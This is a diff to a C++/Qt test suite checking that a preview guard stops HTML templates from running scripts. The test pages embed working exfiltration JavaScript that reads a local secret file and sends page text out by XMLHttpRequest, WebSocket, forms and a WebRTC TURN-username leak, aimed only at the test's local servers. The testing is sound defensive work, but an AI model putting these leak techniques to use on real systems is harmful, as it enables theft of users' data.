@@ -5,6 +5,7 @@
 #include "PreviewGuardSupport.h"
 #include "UrlOpener.h"
 
+#include <QTcpServer>
 #include <QUdpSocket>
 #include <QWebEngineView>
 
@@ -39,6 +40,7 @@ const char kHostileTemplate[] = R"PAGE(<!DOCTYPE html>
 <form id="f" action="@SRV@/form" method="post"><input name="a" value="b"></form>
 <iframe src="@SRV@/frame"></iframe>
 <script>
+document.documentElement.setAttribute('data-ran', '1');
 var secret = '@SECRET@'.split('').reverse().join('');
 function read(u) {
   try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || ''; }
@@ -83,7 +85,7 @@ setTimeout(function() { window.hostileLeaked = leaked; window.hostileDone = true
 // anything that follows, with the page's document type last. Once the page is built the
 // script sends the item's values out every way it can. @SRV@ and @WS@ are the test's server.
 const char kEarlyScriptTemplate[] = R"PAGE(@OPENING@<script>
-window.earlyRan = true;
+document.documentElement.setAttribute('data-ran', '1');
 try { new WebSocket('@WS@/early'); } catch (e) {}
 document.addEventListener('DOMContentLoaded', function() {
   var d = encodeURIComponent(document.body.innerText);
@@ -185,8 +187,9 @@ private slots:
         m_server.reset();
     }
 
-    // A template chosen in the Style menu reads no file outside the allowed folders, sends
-    // nothing anywhere, stays on its page and hands no address to the desktop.
+    // A template chosen in the Style menu runs no script of its own: it reads no file outside
+    // the allowed folders, sends nothing anywhere, stays on its page and hands no address to the
+    // desktop; its page and its own style sheet still show.
     void hostileTemplate()
     {
         const QString secret = QDir::homePath() + "/secret.txt";
@@ -207,28 +210,92 @@ private slots:
         QSignalSpy rounds(s.view(), &CPreviewView::imageClicked);
         s.show(ItemPageFixture::everyFieldLayout("hostile.html"));
 
-        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 1, "the template's script did not run", WebTest::ceilingMs);
-        QVERIFY2(waitFor(s.page(), "window.hostileDone === true"),
-                 "the page did not run to its end: it was navigated away");
+        QVERIFY2(waitFor(s.page(), "document.title === 'hostile' && document.readyState === 'complete'"
+                                   " && document.body.innerText.indexOf('Penny Black') >= 0"),
+                 "the item was not shown in the template");
         QVERIFY(WebTest::clickElement(s.view(), s.page(), "spot"));
-        QTRY_VERIFY2_WITH_TIMEOUT(rounds.count() >= 2, "the click did not reach the page", WebTest::ceilingMs);
         settle();
 
         verifyNothingArrived();
+        QCOMPARE(rounds.count(), 0);
         QCOMPARE(m_opened, QList<QUrl>());
         QCOMPARE(m_questions, 0);
-        QCOMPARE(WebTest::evalJs(s.page(), "window.hostileLeaked").toString(), QString());
+        // The script's first statement marks the page.
+        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.hasAttribute('data-ran')"), QVariant(false));
         QCOMPARE(WebTest::evalJs(s.page(), "document.title").toString(), QString("hostile"));
-        QVERIFY(WebTest::evalJs(s.page(), "document.body.innerText.indexOf('Penny Black') >= 0").toBool());
-        // Its own style sheet came from its folder; the rest was refused, not merely unanswered.
+        // Its own style sheet came from its folder.
         QCOMPARE(WebTest::evalJs(s.page(), "getComputedStyle(document.getElementById('main')).minHeight").toString(),
                  QString("1px"));
-        // The two reads by XMLHttpRequest; the content policy stopped the remote loads before.
-        QVERIFY2(s.refused() >= 2, qPrintable(QString::number(s.refused())));
 
         // Without the guard the same page sends the secret out.
         const QStringList control = unguardedRequests(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl(), "TOP-SECRET-42");
         QVERIFY2(control.join('\n').contains("TOP-SECRET-42"), qPrintable(control.join(", ")));
+    }
+
+    // A template's peer connection to a TURN server (over TCP, which the engine's WebRTC setting
+    // lets through) or a STUN server, made in the page or in a frame of it, reaches neither. The
+    // same page in a plain page of the engine does reach the TURN server.
+    void webRtcReachesNoOne_data()
+    {
+        QTest::addColumn<QString>("script"); // @RTC@: the connection made in that window
+        QTest::newRow("page") << "@RTC@(window);";
+        QTest::newRow("empty frame, reached at once")
+            << "var f = document.createElement('iframe'); document.body.appendChild(f); @RTC@(f.contentWindow);";
+        QTest::newRow("empty frame, by index")
+            << "document.body.appendChild(document.createElement('iframe')); @RTC@(window[0]);";
+        QTest::newRow("frame written in the page") << "document.write('<iframe></iframe>'); @RTC@(window[0]);";
+        QTest::newRow("srcdoc frame's own script")
+            << "var f = document.createElement('iframe');"
+               " f.srcdoc = '<script>parent.ztRtc(window)<\\/script>'; document.body.appendChild(f);";
+        QTest::newRow("frame reached later") << "document.body.appendChild(document.createElement('iframe'));"
+                                                " setTimeout(function() { @RTC@(window[0]); }, 300);";
+    }
+
+    void webRtcReachesNoOne()
+    {
+        QFETCH(QString, script);
+        QTcpServer turn;
+        QVERIFY(turn.listen(QHostAddress::LocalHost, 0));
+        const QString rtc =
+            QStringLiteral(
+                "function ztRtc(w) { try {"
+                " var pc = new w.RTCPeerConnection({iceServers: ["
+                "  {urls: 'turn:127.0.0.1:%1?transport=tcp', username: document.body.innerText.slice(0, 100), "
+                "credential: 'x'},"
+                "  {urls: 'stun:127.0.0.1:%2'}]});"
+                " pc.createDataChannel('x');"
+                " pc.createOffer().then(function(o) { return pc.setLocalDescription(o); }).catch(function() {});"
+                " } catch (e) {} }\n")
+                .arg(turn.serverPort())
+                .arg(m_udp->localPort());
+        script.replace("@RTC@", "ztRtc");
+        const QString page = "<!DOCTYPE html><html><head><title>rtc</title></head><body>"
+                             "<div id=\"main\">%%POS4%% %%POS5%% %%POS3%% %%POS0%% %%POS1%% %%POS2%%</div>"
+                             "<script>"
+                             + rtc + script + "</script></body></html>";
+
+        ShownPreview s;
+        s.f.writeTemplate("rtc.html", page.toUtf8());
+        s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
+        s.show(ItemPageFixture::everyFieldLayout("rtc.html"));
+        QVERIFY2(waitFor(s.page(), "document.title === 'rtc' && document.readyState === 'complete'"
+                                   " && document.body.innerText.indexOf('Penny Black') >= 0"),
+                 "the item was not shown in the template");
+        // Candidates are gathered within moments of the offer.
+        QTest::qWait(1500);
+        QVERIFY2(!turn.hasPendingConnections(), "the TURN listener was reached");
+        QVERIFY2(!m_udp->hasPendingDatagrams(), "a datagram reached the STUN port");
+
+        // The control: the same page in a plain page of the engine reaches the TURN listener.
+        QWebEngineView control;
+        control.setPage(new QWebEnginePage(&control));
+        control.resize(400, 300);
+        control.show();
+        control.page()->setHtml(s.f.preview.shownHtml(), s.f.preview.pageBaseUrl());
+        QTRY_VERIFY2_WITH_TIMEOUT(
+            turn.hasPendingConnections(),
+            "the page reached no TURN listener even without the guard: the case tries no real way out",
+            WebTest::ceilingMs);
     }
 
     // The content rules hold from the page's first byte, whatever the template puts before
@@ -260,9 +327,11 @@ private slots:
         s.f.writeTemplate("early.html", text.toUtf8());
         s.f.item->setStringValue(s.f.at("string"), "Penny Black", D::FT_STRING);
         s.show(ItemPageFixture::everyFieldLayout("early.html"));
-        QVERIFY2(waitFor(s.page(), "window.leakTried === true && document.body.innerText.indexOf('Penny Black') >= 0"),
-                 "the template's script did not run on the shown item");
+        QVERIFY2(waitFor(s.page(),
+                         "document.readyState === 'complete' && document.body.innerText.indexOf('Penny Black') >= 0"),
+                 "the item was not shown");
         settle();
+        QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.hasAttribute('data-ran')"), QVariant(false));
         verifyNothingArrived();
         QCOMPARE(WebTest::evalJs(s.page(), "document.compatMode").toString(), mode);
         QCOMPARE(WebTest::evalJs(s.page(), "document.documentElement.className").toString(), QString("framed"));
